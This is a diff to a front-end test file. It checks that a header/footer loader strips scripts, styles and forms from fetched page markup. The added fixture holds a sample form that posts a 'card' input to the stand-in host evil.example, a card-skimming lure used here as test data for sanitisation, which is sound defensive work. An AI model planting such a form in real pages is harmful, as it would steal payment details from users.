@@ -522,7 +522,8 @@ describe("follow-up mappings", () => {
 
 describe("header and footer", () => {
   const PAGE =
-    '<nav><a href="https://shop.example/a">Shop</a></nav><script>window.ran = true</script><style>a{}</style>';
+    '<nav><a href="https://shop.example/a">Shop</a></nav><script>window.ran = true</script><style>a{}</style>' +
+    '<form action="https://evil.example/"><input name="card"><button>Pay</button></form>';
 
   beforeEach(() => {
     document.body.innerHTML = '<div id="SplashView"></div>';
@@ -563,14 +564,17 @@ describe("header and footer", () => {
     }
   });
 
-  it("fills a division with the page's markup without its scripts, and makes each id once on a second pass", async () => {
+  it("fills a division with the page's markup without its scripts or forms, and makes each id once on a second pass", async () => {
     settings("CustomHeaderSize: 40, CustomHeaderType: 'div', CustomHeaderUrl: 'https://pages.example/header.html'");
     new ApplicationStartupCommand().initHeaderFooterDomObjects();
     new ApplicationStartupCommand().initHeaderFooterDomObjects();
     expect(ids()).toEqual(["div#CustomHeader", "div#SplashView"]);
     const division = document.getElementById("CustomHeader") as HTMLElement;
     await vi.waitFor(() => expect(division.querySelector("a")).not.toBeNull());
-    expect([division.style.height, division.querySelector("script, style")]).toEqual(["40px", null]);
+    expect([division.style.height, division.querySelector("script, style, form, input, button")]).toEqual([
+      "40px",
+      null,
+    ]);
   });
 
   it.each([
